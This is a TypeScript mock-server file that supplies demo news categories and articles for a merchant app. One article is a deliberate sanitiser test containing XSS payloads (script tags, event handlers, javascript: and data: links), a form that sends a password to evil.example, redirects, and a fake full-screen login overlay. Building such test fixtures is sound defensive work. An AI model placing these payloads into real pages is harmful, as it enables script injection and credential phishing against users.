/**
 * Demo handlers of the server area "article": the platform's news categories
 * and their articles. "平台公告" has three pages of articles, "经营指南" holds
 * an article full of hostile HTML, and the last category has no article, so
 * the empty-list notice can be seen.
 */
import type { Article, ArticleRow } from '../../src/api/article.ts'
import { textOf } from '../../src/utils/wire.ts'
import { fail, ok, pageOf, signedIn } from '../reply.ts'
import type { HandlerTable } from '../types.ts'

/** An article as the list and the detail send it, with its category. */
export type DemoArticle = ArticleRow & Article & { category_id: number }

export const DEMO_CATEGORIES = [
  { id: 1, name: '平台公告' },
  { id: 2, name: '经营指南' },
  { id: 3, name: '行业资讯' },
] as const

/** Older announcements, so the news list has three pages of "平台公告". */
const OLDER_NOTICES: ReadonlyArray<[id: number, date: string, title: string]> = [
  [104, '2024-05-15 09:00', '商家后台数据看板新增近30日趋势图'],
  [105, '2024-05-10 15:30', '关于规范团购商品图片与标题的通知'],
  [106, '2024-05-06 10:00', '五一假期订单核销与结算情况说明'],
  [107, '2024-04-28 18:20', '五一期间平台客服服务时间安排'],
  [108, '2024-04-22 11:00', '收款码收款到账提醒功能升级'],
  [109, '2024-04-16 09:45', '关于商家积分兑换抵用券规则的说明'],
  [110, '2024-04-10 14:10', '店铺营业时间设置支持按周配置'],
  [111, '2024-04-02 10:30', '清明节假期提现到账时间调整通知'],
  [112, '2024-03-27 16:00', '平台系统升级维护公告（3月28日凌晨）'],
  [113, '2024-03-20 09:20', '新入驻商家首月营销费用减免活动'],
  [114, '2024-03-14 13:40', '关于加强商家资质信息审核的公告'],
  [115, '2024-03-08 10:00', '女神节主题营销活动报名开启'],
  [116, '2024-03-01 09:00', '商家端2024年春季版本更新说明'],
  [117, '2024-02-22 15:15', '元宵节期间订单高峰运营建议'],
  [118, '2024-02-18 09:30', '春节后首个结算日安排通知'],
  [119, '2024-02-05 17:00', '春节期间平台服务安排公告'],
  [120, '2024-01-26 11:20', '年货节营销活动复盘与优秀商家名单'],
  [121, '2024-01-15 10:40', '关于防范冒充平台客服诈骗的提醒'],
  [122, '2024-01-08 09:10', '2023年度平台商家服务报告发布'],
  [123, '2024-01-02 08:30', '元旦假期结算与提现安排说明'],
]

/**
 * An article whose HTML holds what a compromised editor could slip in: script,
 * event attributes, script and data addresses, frames, a style sheet, a form,
 * a redirect, a base address, plugins and a cover over the app. Beside them a
 * safe outside link, a picture and a video that must still show.
 */
const HOSTILE_CONTENT = [
  '<p>门店做活动前，可先在营销中心试算费用。<a href="https://example.com/merchant-guide">查看完整操作指南</a></p>',
  '<p><img src="/img/static/news/guide-cover.jpg" alt="活动海报示例"></p>',
  '<video src="/img/static/news/guide.mp4" poster="/img/static/news/guide-video.jpg"></video>',
  '<script>alert("script")</script>',
  '<img src="x" onerror="alert(\'img onerror\')">',
  '<svg onload="alert(\'svg onload\')"><circle r="4"></circle></svg>',
  '<p><a href="javascript:alert(\'javascript link\')">领取补贴</a> <a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">查看详情</a></p>',
  '<iframe src="https://evil.example/" srcdoc="<script>alert(\'srcdoc\')</script>"></iframe>',
  '<style>body { display: none !important; }</style>',
  '<form action="https://evil.example/collect"><input name="password" placeholder="请输入登录密码"><button>提交</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">请重新登录</div>',
  '<p style="color:#e64340">以上为活动规则，最终解释权归平台所有。</p>',
].join('')

export const DEMO_ARTICLES: readonly DemoArticle[] = [
  {
    id: 101,
    category_id: 1,
    title: '栗丘鸟商家版全新上线，验券收银一步完成',
    create_time: '2024-06-18 09:30',
    image: '/img/static/news/news-101.jpg',
    content:
      '<p>新版商家端支持扫码验券、收款码收银与语音播报。</p>' +
      '<p><img src="/img/static/news/news-101.jpg" alt=""></p>' +
      '<p>打开首页的<strong>“验券收银”</strong>即可扫描顾客的券码，每一笔收款都会播报到账金额。</p>',
  },
  {
    id: 102,
    category_id: 1,
    title: '关于端午节期间结算时间调整的通知：节假日提现将顺延至节后第一个工作日到账，请各位商家提前安排资金',
    create_time: '2024-06-05 14:00',
    image: '/img/static/news/news-102.jpg',
    content: '<p>端午节期间提现顺延至节后第一个工作日到账。</p>',
  },
  {
    id: 103,
    category_id: 1,
    title: '营销中心抵用券活动规则更新',
    create_time: '2024-05-20 10:15',
    image: '/img/static/news/news-103.jpg',
    content: '<p>抵用券活动的费用报价规则已更新。</p>',
  },
  ...OLDER_NOTICES.map(([id, date, title]) => ({
    id,
    category_id: 1,
    title,
    create_time: date,
    image: `/img/static/news/news-${id}.jpg`,
    content: `<p>${title}。</p><p>详情请留意平台后续通知，如有疑问请联系您的客户经理。</p>`,
  })),
  {
    id: 201,
    category_id: 2,
    title: '三步做好团购商品详情页，让顾客一眼心动',
    create_time: '2024-06-10 11:00',
    image: '/img/static/news/news-201.jpg',
    content: '<p>主图清晰、套餐说明完整、使用规则明确。</p>',
  },
  {
    id: 202,
    category_id: 2,
    title: '门店营业时间怎么设置更合理',
    create_time: '2024-05-28 16:40',
    image: '/img/static/news/news-202.jpg',
    content: '<p>按客流高峰设置营业时间，能提升到店核销率。</p>',
  },
  {
    id: 203,
    category_id: 2,
    title: '营销活动上线前的自查清单',
    create_time: '2024-05-16 10:00',
    image: '/img/static/news/news-203.jpg',
    content: HOSTILE_CONTENT,
  },
]

/** A list row carries no content, as the server's list does. */
function listRow({ content: _content, ...row }: DemoArticle): ArticleRow {
  return row
}

export const handlers: HandlerTable = {
  'localSeller/article/category': signedIn(() => ok(DEMO_CATEGORIES.map(row => ({ ...row })))),

  /** Without a category: every article, newest first. */
  'localSeller/article/index': signedIn(({ body }) => {
    const categoryId = textOf(body.category_id)
    const rows =
      categoryId === ''
        ? [...DEMO_ARTICLES].sort((a, b) => b.create_time.localeCompare(a.create_time))
        : DEMO_ARTICLES.filter(article => String(article.category_id) === categoryId)
    const page = pageOf(rows, body).map(listRow)
    return ok({
      data: page,
      total: rows.length,
      current_page: Math.max(1, Number(body.page) || 1),
      per_page: Math.max(1, Number(body.page_size) || 10),
    })
  }),

  'localSeller/article/detail': signedIn(({ body }) => {
    const article = DEMO_ARTICLES.find(row => String(row.id) === textOf(body.id))
    if (!article) return fail('文章不存在或已下架')
    return ok({ id: article.id, title: article.title, content: article.content, create_time: article.create_time })
  }),
}
